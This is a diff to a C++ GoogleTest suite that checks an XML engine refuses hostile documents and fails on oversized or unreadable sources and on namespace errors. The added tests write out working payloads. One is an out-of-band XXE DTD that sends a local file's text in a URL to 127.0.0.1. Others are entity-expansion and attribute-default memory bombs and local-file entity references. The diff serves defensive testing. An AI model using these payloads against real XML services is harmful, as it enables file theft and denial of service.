@@ -1,5 +1,6 @@
 #include <gtest/gtest.h>
 
+#include <filesystem>
 #include <thread>
 
 #include "Support/EngineFixture.h"
@@ -100,6 +101,16 @@ TEST_F(XMLEngineTest, HostileInputsRefused) {
   }
   Laughs += "]><l>&k;</l>";
   std::string SecretU8 = CharToUTF8Lenient(SecretURL);
+  // A DTD that builds a server's URL from the text of a local file.
+  const String BuildingDTD = Put(
+      "build.dtd", "<!ENTITY % file SYSTEM \"" + CharToUTF8Lenient(Put("token.txt", "token42")) +
+                       "\"><!ENTITY % eval \"<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:9/?%file;'>\">%eval;%send;");
+  // One 50 KB default copied into 2,000 elements: 100 MB of attribute text.
+  const auto Defaults = [](int Elements) {
+    std::string D = "<!DOCTYPE r [<!ENTITY big \"" + std::string(50000, 'x') + "\"><!ATTLIST e a CDATA \"&big;\">]><r>";
+    for (int I = 0; I < Elements; ++I) D += "<e/>";
+    return D + "</r>";
+  };
   const TyCase Cases[] = {
       {"billion laughs", Laughs, URL("l.xml"), u"ntit"},
       {"local entity from a server document", "<!DOCTYPE r [<!ENTITY s SYSTEM \"" + SecretU8 + "\">]><r>&s;</r>",
@@ -108,6 +119,11 @@ TEST_F(XMLEngineTest, HostileInputsRefused) {
        u"http://server.example/r.xml", u"refused"},
       {"DTD of another server", "<!DOCTYPE r SYSTEM \"http://other.example/x.dtd\"><r/>",
        u"http://server.example/r.xml", u"refused"},
+      {"long default in every element", Defaults(2000), URL("d.xml"), u"defaults its DTD adds"},
+      {"URL built from a file's text", "<!DOCTYPE r SYSTEM \"" + CharToUTF8Lenient(BuildingDTD) + "\"><r/>",
+       URL("b.xml"), u"declared inside the text"},
+      {"local entity from a document without a URL", "<!DOCTYPE r [<!ENTITY s SYSTEM \"" + SecretU8 + "\">]><r>&s;</r>",
+       u"", u"refused"},
       {"DTD on an unreachable host", "<!DOCTYPE r SYSTEM \"http://unreachable.invalid/x.dtd\"><r/>", URL("u.xml"),
        u"unreachable.invalid"},
   };
@@ -119,6 +135,29 @@ TEST_F(XMLEngineTest, HostileInputsRefused) {
     EXPECT_NE(Err(D)->Get_reason().find(C.ReasonPart), String::npos) << CharToUTF8Lenient(Err(D)->Get_reason());
     EXPECT_FALSE(D->Get_documentElement());
   }
+  // Fewer elements stay within the bound.
+  Ref<IXMLDOMDocument2> D = NewDoc(true, false);
+  EXPECT_TRUE(LoadText(D, Defaults(100), URL("d.xml")));
+}
+
+// A source that cannot be read answers false with a parse error: a file
+// beyond the 256 MB resource bound (sparse, so it costs no disk) and a
+// device.
+TEST_F(XMLEngineTest, UnreadableSourcesFailTheLoad) {
+  const std::string Huge = CharToUTF8Lenient(Put("huge.xml", "<r/>")).substr(7);
+  std::filesystem::resize_file(Huge, (std::uintmax_t(256) << 20) + 1);
+  for (const String& Source : {URL("huge.xml"), String(u"file:///dev/zero")}) {
+    SCOPED_TRACE(CharToUTF8Lenient(Source));
+    Ref<IXMLDOMDocument2> D = NewDoc(true);
+    EXPECT_FALSE(D->load(Source));
+    EXPECT_NE(Err(D)->Get_errorCode(), 0);
+    EXPECT_FALSE(D->Get_documentElement());
+  }
+  // At the bound the file is read.
+  std::filesystem::resize_file(Huge, std::uintmax_t(256) << 20);
+  Ref<IXMLDOMDocument2> D = NewDoc(true);
+  D->load(URL("huge.xml"));
+  EXPECT_EQ(CharToUTF8Lenient(Err(D)->Get_reason()).find("too large"), std::string::npos);
 }
 
 TEST_F(XMLEngineTest, ParseErrorsWithUTF16ColumnsAndAllErrors) {
@@ -140,6 +179,40 @@ TEST_F(XMLEngineTest, ParseErrorsWithUTF16ColumnsAndAllErrors) {
   EXPECT_TRUE(D->loadXML(u"<?xml version=\"1.0\" encoding=\"UTF-16\"?><r>\u00e9</r>"));
   EXPECT_EQ(D->Get_documentElement()->Get_text(), u"\u00e9");
   EXPECT_EQ(D->Get_xml(), u"<?xml version=\"1.0\"?>\r\n<r>\u00e9</r>\r\n");
+}
+
+// Documents that are well-formed XML but not namespace well-formed fail the
+// load with the engine's message and the position of the fault.
+TEST_F(XMLEngineTest, NamespaceErrorsFailTheLoad) {
+  struct TyCase {
+    const char* Name;
+    const char* Text;
+    const char16_t* ReasonPart;
+  };
+  const TyCase Cases[] = {
+      {"undeclared prefix", "<r>\n<p:a/></r>", u"p"},
+      {"empty namespace of a prefix", "<r>\n<a xmlns:p=\"\"/></r>", u"xmlns:p"},
+      {"rebound xml", "<r>\n<a xmlns:xml=\"urn:x\"/></r>", u"xml"},
+      {"bound xmlns", "<r>\n<a xmlns:xmlns=\"urn:x\"/></r>", u"xmlns"},
+      {"one expanded name twice", "<r xmlns:p=\"urn:a\" xmlns:q=\"urn:a\">\n<a p:b=\"1\" q:b=\"2\"/></r>", u"b"},
+  };
+  for (const TyCase& C : Cases) {
+    SCOPED_TRACE(C.Name);
+    Ref<IXMLDOMDocument2> D = NewDoc();
+    EXPECT_FALSE(LoadText(D, C.Text, URL("n.xml")));
+    EXPECT_NE(Err(D)->Get_errorCode(), 0);
+    EXPECT_EQ(Err(D)->Get_line(), 2);
+    EXPECT_GT(Err(D)->Get_linepos(), 0);
+    EXPECT_NE(Err(D)->Get_reason().find(C.ReasonPart), String::npos) << CharToUTF8Lenient(Err(D)->Get_reason());
+  }
+  // The nesting limit in the user's words.
+  std::string Deep;
+  for (int I = 0; I < 300; ++I) Deep += "<a>";
+  Ref<IXMLDOMDocument2> D = NewDoc();
+  EXPECT_FALSE(LoadText(D, Deep, URL("d.xml")));
+  const std::string Reason = CharToUTF8Lenient(Err(D)->Get_reason());
+  EXPECT_NE(Reason.find("more than 256 levels"), std::string::npos) << Reason;
+  EXPECT_EQ(Reason.find("XML_PARSE_HUGE"), std::string::npos) << Reason;
 }
 
 TEST_F(XMLEngineTest, WhiteSpaceModes) {
